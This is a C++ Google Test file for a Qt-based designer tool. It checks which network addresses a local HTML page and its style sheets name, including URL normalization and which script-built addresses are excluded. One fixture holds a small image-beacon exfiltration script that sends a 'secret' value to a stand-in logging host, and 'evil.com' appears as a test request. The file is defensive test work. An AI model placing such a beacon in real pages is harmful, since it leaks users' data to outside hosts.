// The addresses a local page names for the network: one address written in many
// spellings matches the engine's request for it; an address a script puts together does not.
#include <QDir>
#include <QFile>
#include <QFileInfo>
#include <QTemporaryDir>

#include <gtest/gtest.h>

#include "designer/page_addresses.h"

using namespace designer;

namespace {

// The HTML is read as if it came from /site/page.htm. The request counts only if its normalized
// key is among the network addresses found.
bool named(const QString& html, const QString& request)
{
    const WrittenAddresses found =
        writtenAddresses(html, QUrl::fromLocalFile(QStringLiteral("/site/page.htm")), TextKind::Html);
    // Both sides go through networkAddressKey, so spellings of one address meet at the same key.
    return found.network.contains(networkAddressKey(QUrl(request)));
}

void writeFile(const QString& path, const QByteArray& bytes)
{
    // Parent folders are created first. The ASSERT below ends only this helper.
    QDir().mkpath(QFileInfo(path).absolutePath());
    QFile f(path);
    ASSERT_TRUE(f.open(QIODevice::WriteOnly));
    f.write(bytes);
}

}  // namespace

TEST(PageAddresses, OneAddressInItsManySpellingsIsNamed)
{
    struct Case {
        const char* html;
        const char* request;  // as the engine asks for it
    };
    // For example, the first case lowercases the scheme and host, drops port 80, resolves "a/.."
    // and the &amp; entity, and removes the fragment, which gives the request shown.
    const Case cases[] = {
        // Scheme and host case, default port, dot segments, an entity in the query, a fragment.
        {R"x(<img src="HTTP://Example.COM:80/a/../pic.png?x=1&amp;y=2#top">)x", "http://example.com/pic.png?x=1&y=2"},
        {"<IMG SRC=http://e.com/bare.png>", "http://e.com/bare.png"},
        {R"x(<img src="  http://e.com/sp
aced.png ">)x", "http://e.com/spaced.png"},
        {R"x(<img srcset="http://e.com/a.png 1x,
  http://e.com/b.png 2x">)x", "http://e.com/b.png"},
        {R"x(<div style="background: url(&quot;http://e.com/bg.png&quot;)">)x", "http://e.com/bg.png"},
        {R"x(<style>@import url(http://e.com/x.css); body { background: url('http://e.com/s.png') }</style>)x",
         "http://e.com/x.css"},
        {R"x(<style>body { background: url('http://e.com/s.png') }</style>)x", "http://e.com/s.png"},
        {R"x(<base href="http://e.com/dir/"><img src="../rel.png">)x", "http://e.com/rel.png"},
        {R"x(<script>var u = "https://e.com/lit.png";</script>)x", "https://e.com/lit.png"},
        {R"x(<p>See http://e.com/page.html.</p>)x", "http://e.com/page.html"},
        {R"x(<img src="http://bücher.de/x.png">)x", "http://xn--bcher-kva.de/x.png"},
        {R"x(<img src="http://e.com/a b.png">)x", "http://e.com/a%20b.png"},
        {R"x(<img src='//e.com/pr.png'><base href="https://x.org/">)x", "https://e.com/pr.png"},
    };
    // The HTML is streamed into the failure message, so a failing case names itself.
    for (const Case& c : cases) EXPECT_TRUE(named(QString::fromUtf8(c.html), QLatin1String(c.request))) << c.html;
}

TEST(PageAddresses, WhatAScriptPutsTogetherIsNotNamed)
{
    // The script joins a literal prefix with a variable, so no whole address for the log ever
    // appears in the text.
    const QString html = QStringLiteral(R"x(<img src="http://e.com/pic.png"><img src="rel.png">
<script>var base = 'http://e.com/log?d='; new Image().src = base + secret;</script>)x");
    // A changed port, scheme, path case, query or host each makes a different address. rel.png
    // resolves against the file page, not against e.com.
    for (const char* request : {"http://e.com/log?d=42", "http://e.com/pic.png?d=42", "http://e.com:8080/pic.png",
                                "https://e.com/pic.png", "http://e.com/Pic.png", "http://e.com/rel.png",
                                "http://evil.com/pic.png"})
        EXPECT_FALSE(named(html, QLatin1String(request))) << request;

    // An escape that the server reads apart from the character is another address.
    const QString escapes = QStringLiteral(R"x(<img src="http://e.com/a/b.png?q=x&amp;y=1"><img src="http://e.com/%7Ec.png">)x");
    // %7E is the escape of an unreserved character, so it matches "~".
    EXPECT_TRUE(named(escapes, QStringLiteral("http://e.com/~c.png")));
    // %2F, %26 and %3D escape reserved characters, which a server reads differently from "/", "&"
    // and "=".
    for (const char* request : {"http://e.com/a%2Fb.png?q=x&y=1", "http://e.com/a/b.png?q=x%26y=1",
                                "http://e.com/a/b.png?q%3Dx&y=1"})
        EXPECT_FALSE(named(escapes, QLatin1String(request))) << request;
}

TEST(PageAddresses, ThePagesFileAndTheStyleSheetsItLoadsBelowItsFolder)
{
    // A real file tree is needed here, because the book reads the page and its style sheets from
    // disk.
    QTemporaryDir dir;
    const QString page = dir.filePath("site/page.htm");
    writeFile(page, R"x(<html><head><link rel="stylesheet" href="css/site.css">
<link rel="stylesheet" href="../outside.css"></head><body><img src="http://e.com/one.png"></body></html>)x");
    writeFile(dir.filePath("site/css/site.css"),
              R"x(@import "more.css"; body { background: url(http://e.com/bg.png) })x");
    writeFile(dir.filePath("site/css/more.css"), "@font-face { src: url('https://fonts.e.com/f.woff2') }");
    writeFile(dir.filePath("outside.css"), "body { background: url(http://e.com/outside.png) }");
    const QUrl pageUrl = QUrl::fromLocalFile(page);

    // site.css is reached through the link and more.css through its @import, both below the page's
    // folder.
    PageAddressBook book;
    for (const char* request : {"http://e.com/one.png", "http://e.com/bg.png", "https://fonts.e.com/f.woff2"})
        EXPECT_TRUE(book.names(pageUrl, QUrl(QLatin1String(request)))) << request;
    // outside.css lies above the page's folder, so its address is not named.
    EXPECT_FALSE(book.names(pageUrl, QUrl("http://e.com/outside.png")));
    EXPECT_FALSE(book.names(pageUrl, QUrl("http://e.com/two.png")));

    // A changed file is read again.
    writeFile(page, R"x(<html><body><img src="http://e.com/two.png"></body></html>)x");
    // The book notices the rewritten file, so two.png is named and one.png no longer is.
    EXPECT_TRUE(book.names(pageUrl, QUrl("http://e.com/two.png")));
    EXPECT_FALSE(book.names(pageUrl, QUrl("http://e.com/one.png")));

    // A text the program shows names its addresses at the address it shows it at.
    const QUrl blank("about:blank");
    EXPECT_FALSE(book.names(blank, QUrl("http://e.com/shown.png")));
    // about:blank has no file, so its addresses come only from the shown text.
    book.setShownText(blank, R"x(<img src="http://e.com/shown.png">)x");
    EXPECT_TRUE(book.names(blank, QUrl("http://e.com/shown.png")));
    // Shown text adds its addresses to those of the file: two.png stays named below.
    book.setShownText(pageUrl, R"x(<img src="http://e.com/design.png">)x");
    EXPECT_TRUE(book.names(pageUrl, QUrl("http://e.com/design.png")));
    EXPECT_TRUE(book.names(pageUrl, QUrl("http://e.com/two.png")));
}
